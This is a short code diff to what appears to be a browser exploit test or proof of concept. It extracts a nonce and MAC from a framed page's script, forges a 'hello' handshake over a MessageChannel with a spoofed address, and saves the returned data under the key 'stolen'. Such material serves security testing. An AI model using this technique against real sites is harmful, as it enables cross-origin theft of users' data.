@@ -18,6 +18,7 @@ frame.addEventListener('load', () => {
   const text = frame.contentDocument.querySelector('script').textContent;
   const json = text.slice(text.indexOf('({"appOrigin"') + 1, text.lastIndexOf(');'));
   const settings = JSON.parse(json);
+  const address = frame.contentWindow.location.href;
   const channel = new MessageChannel();
   channel.port1.onmessage = (event) =>
     sessionStorage.setItem('stolen', JSON.stringify(event.data).slice(0, 100));
@@ -27,8 +28,8 @@ frame.addEventListener('load', () => {
       type: 'hello',
       nonce: settings.nonce,
       mac: settings.mac,
-      address: settings.address,
-      url: settings.address,
+      address,
+      url: address,
       key: null,
       failure: null,
       status: 200,
